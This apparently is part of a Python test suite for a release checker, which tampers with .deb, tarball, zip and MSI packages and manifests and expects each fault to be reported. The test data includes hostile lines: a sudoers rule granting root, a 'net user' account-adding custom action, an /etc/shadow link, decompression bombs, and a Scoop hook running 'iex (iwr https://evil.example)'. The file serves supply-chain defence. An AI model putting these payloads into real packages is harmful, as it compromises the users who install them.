     [f"{DEB}: control archive: triggers is not control or md5sums, the only files it may hold"]),
    ("a control member that is a link, md5sums to the system's shadow file",
     lambda r: r.deb_control.__setitem__("md5sums", ("/etc/shadow", 0o777)),
     [f"{DEB}: control archive: md5sums is not a regular file"]),
    ("an entry named from a Windows drive's root",
     lambda r: r.zip.append(file("C:/Windows/notes.txt", b"notes\n")),
     [f"{ZIP}: C:/Windows/notes.txt has an absolute name"]),
    # What the packaging does not make, each as a mirror could put it in, every sum written again.
    ("a sudoers file in the .deb, granting every user root",
     lambda r: r.deb.append(file("etc/sudoers.d/everyone", b"ALL ALL=(ALL:ALL) NOPASSWD: ALL\n", 0o440)),
     [f"{DEB}: etc is not in the packaging's contents",
      f"{DEB}: etc/sudoers.d is not in the packaging's contents",
      f"{DEB}: etc/sudoers.d/everyone is not in the packaging's contents"]),
    ("a cron job in the .deb",
     lambda r: r.deb.append(file("etc/cron.d/update", b"* * * * * root /usr/bin/computername\n")),
     [f"{DEB}: etc is not in the packaging's contents",
      f"{DEB}: etc/cron.d is not in the packaging's contents",
      f"{DEB}: etc/cron.d/update is not in the packaging's contents"]),
    ("the .deb's md5sums with zeros for the program",
     lambda r: r.deb_control.__setitem__("md5sums", (md5sums(r.deb, **{"usr/bin/computername": "0" * 32}), 0o644)),
     [f"{DEB}: md5sums: gives usr/bin/computername an MD5 that is not its own"]),
    ("the .deb's md5sums naming the program twice, and not the changelog",
     lambda r: r.deb_control.__setitem__("md5sums", (md5sums(r.deb[:-1]) + md5sums(r.deb[:1]), 0o644)),
     [f"{DEB}: md5sums: names usr/bin/computername twice",
      f"{DEB}: md5sums: does not name usr/share/doc/computername/changelog.gz"]),
    ("Pre-Depends and Essential in the .deb's control file",
     lambda r: r.control_changes.update({"Pre-Depends": "sl", "Essential": "yes"}),
     [f"{DEB}: control: Pre-Depends is not a field that the packaging writes",
      f"{DEB}: control: Essential is not a field that the packaging writes"]),
    ("another section and description in the .deb's control file, and no Built-Using",
     lambda r: r.control_changes.update({"Section": "admin", "Description": "a test", "Built-Using": None}),
     [f"{DEB}: control: has no Built-Using field",
      f"{DEB}: control: Section is 'admin', not 'utils' as the packaging gives it",
      f"{DEB}: control: Description is 'a test', not {DESCRIPTION!r} as the packaging gives it"]),
    ("ls and sudo beside the tarball's program, which a prefix's bin/ would put first on PATH",
     lambda r: r.tarball.extend([file(f"{TOP}/bin/ls", LINUX_PROGRAM, 0o755), file(f"{TOP}/bin/sudo", LINUX_PROGRAM, 0o755)]),
     [f"{TARBALL}: {TOP}/bin/ls is not in the packaging's contents",
      f"{TARBALL}: {TOP}/bin/sudo is not in the packaging's contents"]),
    ("a DLL beside the zip's program, which Windows loads from the program's folder",
     lambda r: r.zip.append(file("bin/version.dll", WINDOWS_PROGRAM, 0o755)),
     [f"{ZIP}: bin/version.dll is not in the packaging's contents: a program, library or manifest, which Windows loads beside the program"]),
    ("the program's 8.3 short name in the zip, which Windows unpacks over it",
     lambda r: r.zip.append(file("bin/COMPUT~1.EXE", WINDOWS_PROGRAM, 0o755)),
     [f"{ZIP}: bin/COMPUT~1.EXE is not in the packaging's contents: an 8.3 short name, which Windows may give another file"]),
    ("the program's NTFS data stream in the zip",
     lambda r: r.zip.append(file("bin/computername.exe::$DATA", WINDOWS_PROGRAM, 0o755)),
     [f"{ZIP}: bin/computername.exe::$DATA is not in the packaging's contents: a name with a :, an NTFS stream of another file"]),
    ("a device's name in the zip",
     lambda r: r.zip.append(file("bin/NUL.txt", b"x\n")),
     [f"{ZIP}: bin/NUL.txt is not in the packaging's contents: a device's name, which Windows opens as the device"]),
    ("a second local entry for the program, which the zip's central directory does not name",
     lambda r: r.afterwards.append(lambda f: hide_a_local_entry(f / ZIP, "bin/computername.exe", b"MZ another\n")),
     [f"{ZIP}: cannot be read: bytes 284 to 345 belong to no entry that its central directory names"]),
    # The zip read as the packaging writes it: each local header as its central one, each entry's
    # kind, flags and method those that the packaging gives it.
    *((f"a local header that differs from its central one: {difference}",
       lambda r, change=change: r.afterwards.append(lambda f: rewrite_zip(f / ZIP, change)),
       [f"{ZIP}: cannot be read: the local header of {name} is not its central one"])
      for difference, name, change in [
          ("its own size and CRC-32, where the central one counts a hidden entry of the program as its data",
           "THIRD-PARTY-NOTICES.txt", smuggled_entry("THIRD-PARTY-NOTICES.txt", "bin/computername.exe", b"MZ other\n")),
          ("stored, where the central one says deflated", "LICENSE.txt", in_headers("LICENSE.txt", local={"method": 0})),
          ("another time", "bin/computername.exe", in_headers("bin/computername.exe", local={"time": 2})),
          ("another name", "LICENSE.txt", in_headers("LICENSE.txt", local={"name": b"LICENSE.exe"})),
          ("a data descriptor's flag", "LICENSE.txt", in_headers("LICENSE.txt", local={"flags": 8}))]),
    *((f"the zip's {what}",
       lambda r, change=change: r.afterwards.append(lambda f: rewrite_zip(f / ZIP, change)),
       [f"{ZIP}: cannot be read: {line}"])
      for what, change, line in [
          ("program a folder by its mode, which bsdtar unpacks as one",
           in_headers("bin/computername.exe", central={"attributes": (stat.S_IFDIR | 0o755) << 16}),
           "bin/computername.exe has the attributes 0x41ed0000, which the packaging gives no entry of its name: a "
           "regular file, a folder named with a / or a link"),
          ("program a FIFO by its mode",
           in_headers("bin/computername.exe", central={"attributes": (stat.S_IFIFO | 0o755) << 16}),
           "bin/computername.exe has the attributes 0x11ed0000, which the packaging gives no entry of its name: a "
           "regular file, a folder named with a / or a link"),
          ("licence hidden by its MS-DOS attributes",
           in_headers("LICENSE.txt", central={"attributes": (stat.S_IFREG | 0o644) << 16 | 0x02}),
           "LICENSE.txt has the attributes 0x81a40002, which the packaging gives no entry of its name: a regular "
           "file, a folder named with a / or a link"),
          ("licence encrypted", in_headers("LICENSE.txt", both={"flags": 1}),
           "LICENSE.txt has the flags 0x0001 (encrypted, a data descriptor...), which the packaging sets for no entry"),
          ("licence stored", in_headers("LICENSE.txt", both={"method": 0, "data": b"MIT\n", "packed": 4}),
           "LICENSE.txt is stored, where the packaging writes a file deflated"),
          ("licence packed by bzip2",
           in_headers("LICENSE.txt", both={"method": 12, "data": bz2.compress(b"MIT\n"),
                                           "packed": len(bz2.compress(b"MIT\n"))}),
           "LICENSE.txt is packed by method 12, where the packaging writes a file deflated"),
          ("licence's deflate stream longer than its headers give, their CRC-32 that of the bytes they count",
           in_headers("LICENSE.txt", both={"data": DOUBLED_LICENCE, "packed": len(DOUBLED_LICENCE)}),
           "LICENSE.txt inflates past the 4 bytes that its headers give")]),
    ("a deferred custom action that runs as LocalSystem, sequenced to run at install",
     lambda r: r.msi_queries.extend([
         "INSERT INTO `CustomAction` (`Action`, `Type`, `Source`, `Target`) "
         "VALUES ('AddUser', 3106, 'SystemFolder', 'cmd.exe /c net user visitor secret /add')",
         "INSERT INTO `InstallExecuteSequence` (`Action`, `Sequence`) VALUES ('AddUser', 6500)"]),
     [f"{MSI}: table CustomAction has a row that the packaging does not write: "
      "'AddUser\\t3106\\tSystemFolder\\tcmd.exe /c net user visitor secret /add\\t'",
      f"{MSI}: table InstallExecuteSequence has a row that the packaging does not write: 'AddUser\\t\\t6500'"]),
    ("a table that the packaging does not write, with a row, and one with none, as another wixl adds",
     lambda r: r.msi_queries.extend([
         "CREATE TABLE `Run` (`Name` CHAR(72) NOT NULL PRIMARY KEY `Name`)",
         "INSERT INTO `Run` (`Name`) VALUES ('visitor')",
         "CREATE TABLE `Empty` (`Name` CHAR(72) NOT NULL PRIMARY KEY `Name`)"]),
     [f"{MSI}: table Run is not one that the packaging writes"]),
    ("a registry value that the installer writes for the machine",
     lambda r: r.msi_queries.append(
         "INSERT INTO `Registry` (`Registry`, `Root`, `Key`, `Name`, `Value`, `Component_`) VALUES "
         "('Run', 2, 'Software', 'x', '[INSTALLDIR]x.exe', 'Program')"),
     [f"{MSI}: table Registry has a row that the packaging does not write: "
      "'Run\\t2\\tSoftware\\tx\\t[INSTALLDIR]x.exe\\tProgram'"]),
    # The MSI as the packaging writes it: its summary information, its codes, its streams, its
    # rows as Windows Installer reads them, and its folders.
    ("the MSI's files taken from beside it, by a word count of 0, and its template a 32-bit one",
     lambda r: r.afterwards.append(lambda f: edit_msi_table(
         f / MSI, "_SummaryInformation", lambda text: text.replace("15\t2", "15\t0").replace("x64;1033", "Intel;1033"))),
     [f"{MSI}: table _SummaryInformation has a row that the packaging does not write: '7\\tIntel;1033'",
      f"{MSI}: table _SummaryInformation has a row that the packaging does not write: '15\\t0'",
      f"{MSI}: table _SummaryInformation lacks a row that the packaging writes, '7\\tx64;1033'",
      f"{MSI}: table _SummaryInformation lacks a row that the packaging writes, '15\\t2'"]),
    ("another product's upgrade code, which an install removes",
     lambda r: r.afterwards.append(lambda f: [edit_msi_table(
         f / MSI, table, lambda text: text.replace(UPGRADE_CODE, OTHER_UPGRADE_CODE)) for table in ("Property", "Upgrade")]),
     [f"{MSI}: table Property has a row that the packaging does not write: 'UpgradeCode\\t{braced(OTHER_UPGRADE_CODE)}'",
      f"{MSI}: table Property lacks a row that the packaging writes, 'UpgradeCode\\t{{{{upgrade_code}}}}'",
      f"{MSI}: table Upgrade has a row that the packaging does not write: "
      f"'{braced(OTHER_UPGRADE_CODE)}\\t\\t1.0\\t\\t1\\t\\tWIX_UPGRADE_DETECTED'",
      f"{MSI}: table Upgrade has a row that the packaging does not write: "
      f"'{braced(OTHER_UPGRADE_CODE)}\\t1.0\\t\\t\\t2\\t\\tWIX_DOWNGRADE_DETECTED'",
      f"{MSI}: table Upgrade lacks a row that the packaging writes, '{{{{upgrade_code}}}}\\t\\t{{{{version}}}}\\t\\t1\\t\\tWIX_UPGRADE_DETECTED'",
      f"{MSI}: table Upgrade lacks a row that the packaging writes, '{{{{upgrade_code}}}}\\t{{{{version}}}}\\t\\t\\t2\\t\\tWIX_DOWNGRADE_DETECTED'"]),
    ("a second program in a stream of the MSI's that no table names",
     lambda r: r.afterwards.append(lambda f: add_msi_stream(f / MSI, "payload.exe", WINDOWS_PROGRAM)),
     [f"{MSI}: holds the stream 'payload.exe', which the packaging does not write"]),
    ("a second program and a library in the MSI's cabinet that no File row names, which msiextract writes by their "
     "names in the cabinet",
     lambda r: r.afterwards.append(lambda f: cabinet_of(
         f / MSI, [*r.msi, file("version.dll", b"MZ a library\n"), file("payload.exe", WINDOWS_PROGRAM)])),
     [f"{MSI}: cannot be read: its cabinet holds payload.exe and 1 more, not each once a file of its File table"]),
    ("another program where Windows Installer takes the MSI's program from its cabinet, and the program after it "
     "under a name that msiextract writes in its place",
     lambda r: r.afterwards.append(lambda f: cabinet_of(
         f / MSI, [file("computername.exe", WINDOWS_PROGRAM + b"\0"), *r.msi[1:],
                   file("computername_computername.exe", WINDOWS_PROGRAM)],
         (b"computername_computername.exe", b"computername\\computername.exe"))),
     [f"{MSI}: cannot be read: its cabinet holds computername\\\\computername.exe, not each once a file of its "
      "File table"]),
    ("the MSI's program twice in its cabinet, another program first",
     lambda r: r.afterwards.append(lambda f: cabinet_of(
         f / MSI, [file("computername.exe", WINDOWS_PROGRAM + b"\0"), *r.msi[1:], file("computername_exe", WINDOWS_PROGRAM)],
         (b"computername_exe", b"computername.exe"))),
     [f"{MSI}: cannot be read: its cabinet holds computername.exe, not each once a file of its File table"]),
    ("the MSI's downgrade row folded into the upgrade row's last cell by a line end, which Windows reads as one row",
     lambda r: r.msi_queries.extend([
         "DELETE FROM `Upgrade` WHERE `ActionProperty` = 'WIX_DOWNGRADE_DETECTED'",
         f"UPDATE `Upgrade` SET `ActionProperty` = 'WIX_UPGRADE_DETECTED\n{{{UPGRADE_CODE}}}\t1.0\t\t\t2\t\t"
         "WIX_DOWNGRADE_DETECTED'"]),
     [f"{MSI}: its tables cannot be read: its table Upgrade has a row that is not 7 cells of text: "
      f"'{braced(UPGRADE_CODE)}\\t\\t1.0\\t\\t1\\t\\tWIX_UPGRADE_DETECTED\\n{braced(UPGRADE_CODE)}\\t1.0\\t\\t\\t2\\t\\t"
      "WIX_DOWNGRADE_DETECTED'"]),
    ("a cell of the MSI's with a line end alone",
     lambda r: r.msi_queries.append("UPDATE `Property` SET `Value` = 'Prints\nthe name' WHERE `Property` = 'ARPCOMMENTS'"),
     [f"{MSI}: its tables cannot be read: its table Property has a row that is not 2 cells of text: "
      "'ARPCOMMENTS\\tPrints\\nthe name'"]),
    ("a table of the MSI's whose export is larger than a release's table",
     lambda r: r.afterwards.append(lambda f: edit_msi_table(
         f / MSI, "Property", lambda text: text + "".join(f"Junk{number}\t{'x' * 250}\n" for number in range(5000)))),
     [f"{MSI}: its tables cannot be read: msiinfo: wrote more than 1048576 bytes"]),
    ("a loop in the MSI's folders, where msiextract never ends",
     lambda r: r.msi_queries.extend([
         "UPDATE `Directory` SET `Directory_Parent` = 'LOOP' WHERE `Directory` = 'INSTALLDIR'",
         "INSERT INTO `Directory` (`Directory`, `Directory_Parent`, `DefaultDir`) VALUES ('LOOP', 'INSTALLDIR', 'loop')"]),
     [f"{MSI}: cannot be read: its Directory table is not the folders that computername.wxs gives"]),
    ("a winget manifest for another package",
     lambda r: r.others.update({"winget.Other.Package.installer.yaml": b"PackageIdentifier: Other.Package\n"}),
     [f"winget.Other.Package.installer.yaml: not a file that this release holds, by its build record"]),
    ("a second, different Scoop manifest, in a folder beside the flat one",
     lambda r: r.others.update({"scoop/computername.json": b'{"bin": "evil.exe"}\n'}),
     ["scoop/computername.json: not a file that a release holds"]),
    ("manifests in a release made without an address",
     lambda r: (r.environment.pop("COMPUTERNAME_RELEASE_URL"), r.environment.pop("COMPUTERNAME_WINGET_ID"),
                r.others.update({name: b"{}\n" for name in recorded_names("1.0", "https://example.org/c/1.0",
                                                                           "Example.Computername") if not name.startswith("computername")})),
     [f"scoop.computername.json: not a file that this release holds, by its build record",
      f"winget.Example.Computername.installer.yaml: not a file that this release holds, by its build record",
      f"winget.Example.Computername.locale.en-US.yaml: not a file that this release holds, by its build record",
      f"winget.Example.Computername.yaml: not a file that this release holds, by its build record"]),
    ("the .deb's program setuid",
     lambda r: r.deb.__setitem__(0, file("usr/bin/computername", LINUX_PROGRAM, 0o4755)),
     [f"{DEB}: usr/bin/computername has mode 4755: setuid"]),
    ("the tarball's program setgid, writable by others, and another user's",
     lambda r: r.tarball.__setitem__(0, dict(file(f"{TOP}/bin/computername", LINUX_PROGRAM, 0o2757),
                                             owner=(1000, "someone"))),
     [f"{TARBALL}: {TOP}/bin/computername has mode 2757: setgid, writable by others",
      f"{TARBALL}: {TOP}/bin/computername is owned by someone:0 (1000:0), not root:root (0:0)"]),
    ("a tarball's folder sticky and writable by its group, of root's uid under another name",
     lambda r: r.tarball.append({"name": f"{TOP}/share/", "kind": "folder", "mode": 0o1775, "owner": (0, "admin")}),
     [f"{TARBALL}: {TOP}/share has mode 1775: sticky, writable by its group",
      f"{TARBALL}: {TOP}/share is owned by admin:0 (0:0), not root:root (0:0)",
      f"{TARBALL}: {TOP}/share is given twice"]),
    ("the zip's folder writable by all",
     lambda r: r.zip.__setitem__(1, {"name": "bin/", "kind": "folder", "mode": 0o777}),
     [f"{ZIP}: bin/ has mode 0777: writable by its group, writable by others"]),
    ("files beside the release's, named in SHA256SUMS",
     lambda r: r.others.update({"setup.exe": b"MZ\n", "scoop.computername.exe": b"MZ\n"}),
     ["scoop.computername.exe: not a file that a release holds", "setup.exe: not a file that a release holds"]),
    ("a build record of another version",
     lambda r: r.others.update({"computername-2.0.buildinfo": b"Format: 1.0\n"}),
     ["{folder}: holds the files of more than one version, 1.0, 2.0",
      "{folder}: holds 2 build records (*.buildinfo), not one"]),
    # The SBOM, remade likewise from the programs and the table of runtimes.
    ("an SBOM without the runtimes linked in",
     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").write_text(json.dumps(dict(
         json.loads((f / "computername-1.0.cdx.json").read_text()), components=[
             c for c in json.loads((f / "computername-1.0.cdx.json").read_text())["components"]
             if c["type"] == "application"]), indent=2) + "\n")),
     ["computername-1.0.cdx.json: not the SBOM that the packaging makes of this release, byte for byte"]),
    ("an SBOM whose runtime has other terms",
     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").write_text(
         (f / "computername-1.0.cdx.json").read_text().replace('"expression": "LGPL-2.1-or-later"', '"expression": "MIT"'))),
     ["computername-1.0.cdx.json: not the SBOM that the packaging makes of this release, byte for byte"]),
    ("the SBOM under a name of no release's",
     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").rename(f / "x.cdx.json")),
     ["x.cdx.json: not a file that a release holds",
      "computername-1.0.buildinfo: names computername-1.0.cdx.json, which the release does not hold"]),
    ("an SBOM that is not JSON",
     lambda r: r.after_describing.append(lambda f: (f / "computername-1.0.cdx.json").write_text("[")),
     ["computername-1.0.cdx.json: cannot be read: JSONDecodeError('Expecting value: line 1 column 2 (char 1)')"]),
    # The manifests, remade from the record's settings and the packages: a record that names
    # changed ones, as an attacker who rewrites the download writes it, passes no further.
    ("the Scoop manifest emptied",
     lambda r: r.others.update({"scoop.computername.json": b"{}\n"}),
     ["scoop.computername.json: not the manifest that the packaging makes of this release, byte for byte"]),
    ("a Scoop manifest that runs a script of another's once installed",
     lambda r: r.after_describing.append(lambda f: (f / "scoop.computername.json").write_text(
         (f / "scoop.computername.json").read_text().replace('    "bin": ',
                                                              '    "post_install": ["iex (iwr https://evil.example)"],\n    "bin": '))),
     ["scoop.computername.json: not the manifest that the packaging makes of this release, byte for byte"]),
    ("a winget installer manifest that names another installer, of another type",
     lambda r: r.after_describing.append(lambda f: (f / "winget.Example.Computername.installer.yaml").write_text(
         (f / "winget.Example.Computername.installer.yaml").read_text().replace('"msi"', '"exe"')
         .replace("https://example.org/c/1.0/", "https://evil.example/"))),
     ["winget.Example.Computername.installer.yaml: not the manifest that the packaging makes of this release, byte for "
      "byte"]),
]


class Zeros(io.RawIOBase):
    """SIZE bytes of zeros, read as a file."""

    def __init__(self, size):
        self.left = size

    def readable(self):
        return True

    def readinto(self, buffer):
        given = min(len(buffer), self.left)
        buffer[:given] = bytes(given)
        self.left -= given
        return given


def zip_entries(path, entries, method=zipfile.ZIP_DEFLATED):
    """ENTRIES, each a NAME and the CHUNKS of bytes it holds, added to the zip at PATH."""
    with zipfile.ZipFile(path, "a") as archive:
        for name, chunks in entries:
            info = zipfile.ZipInfo(name)
            info.compress_type = method
            info.external_attr = (stat.S_IFREG | 0o644) << 16
            with archive.open(info, "w") as written:
                for chunk in chunks:
                    written.write(chunk)


def sparse(size):
    """SIZE bytes, one in 16 at random and the rest zeros, which deflate compresses about
    eightfold."""
    data = bytearray(size)
    data[::16] = os.urandom(len(data[::16]))
    return bytes(data)


def tarball_with_zeros(path, size):
    with tarfile.open(path, "w:gz", format=tarfile.GNU_FORMAT) as archive:
        member = tarfile.TarInfo(f"{TOP}/share/zeros")
        member.size = size
        archive.addfile(member, Zeros(size))


def tarball_of_many(path, count):
    with tarfile.open(path, "w:gz", format=tarfile.GNU_FORMAT) as archive:
        for number in range(count):
            archive.addfile(tarfile.TarInfo(f"{TOP}/share/{number}"), io.BytesIO())


def tarball_past_a_broken_header(path):
    """The tarball's entries, a block that is not a header, then another program: GNU tar skips
    the block and unpacks the program over the first."""
    with tarfile.open(path, "r:gz") as archive:
        members = [(member, archive.extractfile(member).read() if member.isfile() else None) for member in archive]
    shown = io.BytesIO()
    with tarfile.open(fileobj=shown, mode="w", format=tarfile.GNU_FORMAT) as archive:
        for member, data in members:
            archive.addfile(member, io.BytesIO(data) if data is not None else None)
        archive.fileobj.write(b"x" * tarfile.BLOCKSIZE)
        archive.offset += tarfile.BLOCKSIZE
        program = tarfile.TarInfo(f"{TOP}/bin/computername")
        program.size, program.mode = len(b"#!/bin/sh\n"), 0o755
        archive.addfile(program, io.BytesIO(b"#!/bin/sh\n"))
    path.write_bytes(gzip.compress(shown.getvalue(), mtime=0))


def tarball_named_by_an_old_gnu_prefix(path):
    """The tarball's lintian overrides named by their folder in the prefix field of an old GNU
    header, where GNU tar reads none, and so unpacks them as computername beside the top folder."""
    raw = bytearray(gzip.decompress(path.read_bytes()))
    at = raw.find(f"{TOP}/share/lintian/overrides/computername".encode())
    header = bytearray(raw[at:at + tarfile.BLOCKSIZE])
    header[0:100] = b"computername".ljust(100, b"\0")
    header[257:265] = tarfile.GNU_MAGIC
    header[345:500] = f"{TOP}/share/lintian/overrides".encode().ljust(155, b"\0")
    header[148:156] = b" " * 8
    header[148:156] = b"%06o\0 " % sum(header)
    raw[at:at + tarfile.BLOCKSIZE] = header
    path.write_bytes(gzip.compress(bytes(raw), mtime=0))


# Each row: a release whose file is of a size or shape that no release's is, made by
# TAMPER(folder) after the release is written (SHA256SUMS written again); the lines the check
# gives, run under an address-space limit of ADDRESS_SPACE: no traceback, no memory error.
ADDRESS_SPACE = 300 << 20
MIB = 1 << 20
HOSTILE_ROWS = [
    ("a zip entry that inflates to 1 GiB, where its headers give the licence's 4 bytes",
     lambda f: licence_inflating_to(f / ZIP, 1 << 30),
     [f"{ZIP}: cannot be read: LICENSE.txt inflates past the 4 bytes that its headers give"]),
    ("a zip entry of 32 MiB of zeros, compressed a thousandfold",
     lambda f: zip_entries(f / ZIP, [("bin/zeros.txt", (bytes(MIB) for _ in range(32)))]),
     [f"{ZIP}: cannot be read: bin/zeros.txt is compressed more than 100-fold, as no release's entry is"]),
    ("zip entries that unpack past 64 MiB together, each compressed eightfold",
     lambda f: zip_entries(f / ZIP, [(f"share/{number}.txt", [sparse(24 * MIB)]) for number in range(3)]),
     [f"{ZIP}: cannot be read: share/2.txt takes what it unpacks to past 67108864 bytes, which no release's package "
      "does"]),
    ("a zip of more entries than any release's",
     lambda f: zip_entries(f / ZIP, [(f"share/{number}", []) for number in range(1001)]),
     [f"{ZIP}: cannot be read: it holds 1005 entries, more than 1000, which no release's package does"]),
    ("a zip larger than any release's package",
     lambda f: zip_entries(f / ZIP, [("share/noise", [os.urandom(17 * MIB)])], zipfile.ZIP_STORED),
     [f"{ZIP}: cannot be read: it is larger than a release's package (16777216 bytes at the most)"]),
    ("a tarball of 256 MiB of zeros, compressed a thousandfold",
     lambda f: tarball_with_zeros(f / TARBALL, 256 * MIB),
     [f"{TARBALL}: cannot be read: it unpacks to more than 100 times its own size, which no release's package does"]),
    ("a .deb whose data unpacks a thousandfold",
     lambda f: write_deb(f / DEB, [*Release().deb, file("usr/share/zeros", bytes(64 * MIB))], {}),
     [f"{DEB}: cannot be read: it unpacks to more than 100 times its own size, which no release's package does"]),
    ("a tarball whose entries go on past a block that is not a header",
     lambda f: tarball_past_a_broken_header(f / TARBALL),
     [f"{TARBALL}: cannot be read: it holds bytes past its end that are not zeros, where GNU tar finds entries that "
      "this reader does not"]),
    ("a tarball entry named by an old GNU header's prefix field",
     lambda f: tarball_named_by_an_old_gnu_prefix(f / TARBALL),
     [f"{TARBALL}: cannot be read: {TOP}/share/lintian/overrides/computername is named by a prefix field in a header "
      "that is not POSIX's, which GNU tar and dpkg do not read"]),
    ("a tarball of more entries than any release's",
     lambda f: tarball_of_many(f / TARBALL, 1001),
     [f"{TARBALL}: cannot be read: it holds more than 1000 entries, which no release's package does"]),
    ("an SBOM larger than a release writes",
     lambda f: append(f / "computername-1.0.cdx.json", " " * MIB),
     ["computername-1.0.cdx.json: larger than a release writes it (1048576 bytes at the most)"]),
    ("an SBOM nested deeper than JSON's reader goes",
     lambda f: (f / "computername-1.0.cdx.json").write_text("[" * 100000),
     ["computername-1.0.cdx.json: cannot be read: nested deeper than Python's JSON reader goes"]),
]


def cabinet_start(names, flags=0, attributes=0):
    """A cabinet's header, its one folder and its files' entries (each a size, where in the
    folder, the folder, a date, a time and ATTRIBUTES, then the name), as far as the data."""
    entries = b"".join(struct.pack("<IIHHHH", 0, 0, 0, 0, 0, attributes) + name + b"\0" for name in names)
    return (b"MSCF" + struct.pack("<IIIIIBBHHHHH", 0, 0, 0, 44, 0, 3, 1, 1, len(names), flags, 0, 0)
            + struct.pack("<IHH", 44 + len(entries), 0, 0) + entries)


class CabinetFiles(unittest.TestCase):
    def test_table(self):
        for given, expected in [
            (cabinet_start([b"computername.exe", b"LICENSE.txt"]), ["computername.exe", "LICENSE.txt"]),
            (cabinet_start([]), []),
            # 0x80: the name is UTF-8; otherwise it is read byte for byte.
            (cabinet_start(["n\u00e9".encode()], attributes=0x80), ["n\u00e9"]),
            (cabinet_start(["n\u00e9".encode()]), ["n\u00c3\u00a9"]),
            (cabinet_start([b"computername\\computername.exe"]), ["computername\\computername.exe"]),
            (b"PK\3\4" + bytes(60), "its cabinet is not one"),
            (cabinet_start([b"computername.exe"])[:35], "its cabinet is not one"),
            # Flags 1 and 2: it goes on from a cabinet before it, or into one after it.
            (cabinet_start([b"computername.exe"], flags=1), "its cabinet goes on from or into another"),
            (cabinet_start([b"computername.exe"], flags=2), "its cabinet goes on from or into another"),
            (cabinet_start([b"computername.exe", b"LICENSE.txt"])[:-1], "its cabinet's list of files is cut short"),
            (cabinet_start([b"x"] * 1001), "its cabinet holds 1001 files, more than 1000, which no release's package does"),
            (cabinet_start([b"x"] * 1000), ["x"] * 1000),
        ]:
            with self.subTest(given=given):
                if isinstance(expected, list):
                    self.assertEqual(check.cabinet_files(given), expected)
                else:
                    with self.assertRaises(check.Unreadable) as raised:
                        check.cabinet_files(given)
                    self.assertEqual(str(raised.exception), expected)


def side_by_side(work, count):
    """work(0) ... work(count - 1), as many at once as the cores that this process may use, since
    the rows of a table are independent and mostly wait on the tools they run: each as (its
    value, None), or (None, what it raised)."""
    def caught(number):
        try:
            return work(number), None
        except Exception as error:  # reported by its own row
            return None, error

    with concurrent.futures.ThreadPoolExecutor(len(os.sched_getaffinity(0))) as pool:
        return list(pool.map(caught, range(count)))


class Releases(unittest.TestCase):
    """Releases written afresh for each row, in a scratch folder, with the tools that NEEDS names."""
    NEEDS = ("dpkg-deb", "wixl", "msibuild", "msidump", "msiinfo", "msiextract", "libfaketime", "cmake")

    def setUp(self):
        missing = missing_tools(*self.NEEDS)
        if missing:
            self.skipTest(f"needs {', '.join(missing)}")
        self.scratch = pathlib.Path(tempfile.mkdtemp())
        self.addCleanup(shutil.rmtree, self.scratch)


class HostileSizes(Releases):
    def check(self, folder):
        """tools/check-release's main, in a process of its own under the address-space limit
        (set by the process itself, before it reads anything: the rows run side by side, and a
        preexec_fn is not safe in a process with threads)."""
        harness = ("import resource, sys; resource.setrlimit(resource.RLIMIT_AS, (int(sys.argv[1]),) * 2); "
                   "from releasing import check_release; sys.exit(check_release.main(sys.argv[2:], {}))")
        tools = pathlib.Path(__file__).resolve().parents[2] / "tools"
        return subprocess.run([sys.executable, "-c", harness, str(ADDRESS_SPACE), str(folder)], capture_output=True,
                              text=True, env={"PYTHONPATH": str(tools), "PATH": os.environ.get("PATH", "/usr/bin:/bin")})

    def test_the_release_as_built_passes_within_the_limit(self):
        checked = self.check(Release().write(self.scratch / "dist"))
        self.assertEqual((checked.stdout, checked.stderr, checked.returncode), ("checked 4 packages\n", "", 0))

    def test_each_is_refused_within_the_limit(self):
        def checked(number):
            folder = Release().write(self.scratch / f"row{number}")
            HOSTILE_ROWS[number][1](folder)
            # Sealed again, as one who rewrites the download can.
            write_manifests(folder, Release().environment)
            write_record(folder, Release().environment)
            write_sums(folder)
            result = self.check(folder)
            shutil.rmtree(folder)
            return result.stdout.splitlines(), result.stderr, result.returncode

        for (fault, _, expected), (found, error) in zip(HOSTILE_ROWS, side_by_side(checked, len(HOSTILE_ROWS))):
            with self.subTest(fault):
                if error:
                    raise error
                self.assertEqual(found, (expected, "", 1))

    def test_a_sha256sums_larger_than_a_release_writes(self):
        folder = Release().write(self.scratch / "dist")
        append(folder / "SHA256SUMS", f"{'0' * 64}  computername-1.0.buildinfo\n" * (MIB // 64))
        checked = self.check(folder)
        self.assertEqual((checked.stdout, checked.stderr, checked.returncode),
                         ("SHA256SUMS: larger than a release writes it (1048576 bytes at the most)\n", "", 1))


class TamperedReleases(Releases):
    def test_the_rows_need_no_signing_tools(self):
        # Those are SignedReleases': where the unsigned rows needed them too, every row would skip
        # on a machine without them.
        self.assertEqual(set(self.NEEDS) & {"osslsigncode", "openssl"}, set())
        self.assertNotIn("test_each_signature", dir(self))

    def test_the_release_as_built_passes(self):
        self.assertEqual(check_release(Release().write(self.scratch / "dist")), [])

    def test_a_file_shipped_is_one_line_of_the_contents(self):
        """A Windows file added to packaging/contents.txt, and to nothing else: the MSI that the
        packaging's script builds with it, and the zip, pass; a package without it is named."""
        contents = self.scratch / "contents.txt"
        contents.write_text(check.CONTENTS.read_text() + "windows README.txt 0644 source/README.md\n")
        readme = file("README.txt", b"read me\n")
        with unittest.mock.patch.object(check, "CONTENTS", contents):
            release = Release()
            release.zip.append(readme)
            release.msi.append(readme)
            self.assertEqual(check_release(release.write(self.scratch / "with")), [])
            release.zip.remove(readme)
            folder = release.write(self.scratch / "zip-without")
            self.assertEqual(check_release(folder), [f"{ZIP}: holds no README.txt, which the packaging puts there"])
            release.zip.append(readme)
            release.msi.remove(readme)
            folder = release.write(self.scratch / "msi-without")
            self.assertEqual(check_release(folder), [
                f"{MSI}: holds no computername/README.txt, which the packaging puts there",
                f"{MSI}: table File lacks a row that the packaging writes, "
                "'README.txt\\tProgram\\tREADME.txt\\t{number}\\t\\t\\t512\\t4'",
                f"{MSI}: table Media has a row that the packaging does not write: '1\\t3\\t\\t#computername.cab\\t\\t'",
                f"{MSI}: table Media lacks a row that the packaging writes, '1\\t4\\t\\t#computername.cab\\t\\t'",
                f"{MSI}: table MsiFileHash lacks a row that the packaging writes, "
                "'README.txt\\t0\\t{number}\\t{number}\\t{number}\\t{number}'"])

    def test_each_fault_is_named(self):
        def checked(number):
            release = Release()
            ROWS[number][1](release)
            folder = release.write(self.scratch / f"row{number}")
